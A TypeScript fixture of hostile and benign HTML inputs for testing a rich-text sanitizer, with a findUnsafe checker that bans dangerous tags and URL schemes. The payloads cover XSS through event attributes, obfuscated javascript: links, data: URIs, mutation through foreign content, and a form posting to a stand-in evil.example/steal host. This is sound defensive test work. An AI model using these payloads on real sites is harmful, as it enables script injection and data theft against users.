/**
 * Hostile and friendly inputs of the rich-text view, shared by its unit test and the browser run.
 * `present` selectors must match the rendered output, `absent` ones must not; on top of them every
 * output must pass `findUnsafe`. Plain data and one self-contained function, so that a browser test
 * can ship both into a page.
 */
export interface RichTextCase {
  name: string
  html: string
  present?: string[]
  absent?: string[]
  /** Text the view must still show. */
  text?: string
}

export const richTextCases: RichTextCase[] = [
  {
    name: 'script element',
    html: '<p>车况良好</p><script>window.__pwned = 1</script>',
    absent: ['script'],
    text: '车况良好',
  },
  {
    name: 'event attribute on a picture, relative picture kept',
    html: '<img src="/img/car/1.jpg" onerror="window.__pwned=1" onload="window.__pwned=1">',
    present: ['img[src="/img/car/1.jpg"]'],
  },
  {
    name: 'mixed-case event attribute',
    html: '<IMG SRC="/img/a.png" OnError="window.__pwned=1"><div ONCLICK="x()">点我</div>',
    present: ['img[src="/img/a.png"]'],
    text: '点我',
  },
  {
    name: 'javascript: link',
    html: '<a href="javascript:window.__pwned=1">链接</a>',
    absent: ['a[href]'],
    text: '链接',
  },
  {
    name: 'javascript: link hidden by case, spaces and entities',
    html: '<a href=" JaVaScRiPt:window.__pwned=1">a</a><a href="jav&#x09;ascript:window.__pwned=1">b</a><a href="&#106;avascript:window.__pwned=1">c</a>',
    absent: ['a[href]'],
  },
  {
    name: 'data: link',
    html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">打开</a>',
    absent: ['a[href]'],
  },
  {
    name: 'data: picture',
    html: '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">',
    absent: ['img[src]'],
  },
  {
    name: 'vbscript: and file: addresses',
    html: '<a href="vbscript:msgbox(1)">v</a><img src="file:///etc/passwd">',
    absent: ['a[href]', 'img[src]'],
  },
  {
    name: 'iframe and frames',
    html: '<iframe src="https://evil.example/"></iframe><frameset><frame src="https://evil.example/"></frameset><p>正文</p>',
    absent: ['iframe', 'frame', 'frameset'],
    text: '正文',
  },
  {
    name: 'form with fields',
    html: '<form action="https://evil.example/steal"><input name="pwd"><textarea></textarea><select><option>1</option></select><button formaction="javascript:alert(1)">提交</button></form>',
    absent: ['form', 'input', 'textarea', 'select', 'button'],
  },
  {
    name: 'object, embed and svg',
    html: '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf"><svg onload="window.__pwned=1"><circle r="1"/></svg>',
    absent: ['object', 'embed', 'svg'],
  },
  {
    name: 'meta refresh, base and stylesheet link',
    html: '<meta http-equiv="refresh" content="0;url=javascript:alert(1)"><base href="javascript:alert(1)//"><link rel="stylesheet" href="https://evil.example/x.css"><p>x</p>',
    absent: ['meta', 'base', 'link'],
  },
  {
    name: 'mutation through foreign content',
    html: '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=1">',
    absent: ['math', 'style', '[onerror]'],
  },
  {
    name: 'picture srcset and video poster with scripts',
    html: '<img src="/img/a.png" srcset="javascript:alert(1) 2x"><video src="/img/v.mp4" poster="javascript:alert(1)"></video>',
    present: ['img[src="/img/a.png"]'],
    absent: ['img[srcset]', 'video[poster]'],
  },
  {
    name: 'style that covers the page or loads addresses',
    html: '<div style="position:fixed;inset:0">盖住</div><p style="background:url(https://evil.example/t.gif)">跟踪</p><p style="color:red;text-align:center">红字</p>',
    absent: ['[style*="fixed"]', '[style*="url"]'],
    present: ['p[style*="color"]'],
  },
  {
    name: 'ordinary formatted text survives',
    html: '<h3>物流说明</h3><p><strong>全国</strong>可发，<em>7</em>天内到达。</p><ul><li>一</li></ul><table><tr><td>运费</td></tr></table><img src="https://cdn.example/a.png" alt="图"><img src="img/rel.png"><a href="https://example.com/help" target="_blank">帮助</a><a href="/wap/about">关于</a><a href="#top">顶部</a>',
    present: [
      'h3',
      'strong',
      'em',
      'ul li',
      'table td',
      'img[src="https://cdn.example/a.png"]',
      'img[src="img/rel.png"]',
      'a[href="https://example.com/help"][rel~="noopener"]',
      'a[href="/wap/about"]',
      'a[href="#top"]',
    ],
    text: '全国可发，7天内到达。',
  },
]

/** Everything unsafe left in a rendered view; empty when it is clean. Self-contained on purpose. */
export function findUnsafe(root: ParentNode): string[] {
  const found: string[] = []
  const banned =
    'script,iframe,frame,frameset,object,embed,applet,form,input,button,select,textarea,base,meta,link,style,svg,math,template'
  root.querySelectorAll(banned).forEach((el) => found.push(`<${el.tagName.toLowerCase()}>`))
  root.querySelectorAll('*').forEach((el) => {
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase()
      if (name.startsWith('on')) found.push(`${el.tagName.toLowerCase()}[${name}]`)
      if (
        ['href', 'src', 'poster', 'action', 'formaction', 'srcset', 'xlink:href', 'background', 'data'].includes(name)
      ) {
        // eslint-disable-next-line no-control-regex -- browsers drop control characters inside a scheme
        const value = attr.value.replace(/[\u0000-\u0020\u007f-\u009f]/g, '')
        const scheme = /^([a-z][a-z0-9+.-]*):/i.exec(value)
        if (scheme && !/^https?$/i.test(scheme[1])) found.push(`${el.tagName.toLowerCase()}[${name}=${attr.value}]`)
      }
    }
  })
  return found
}
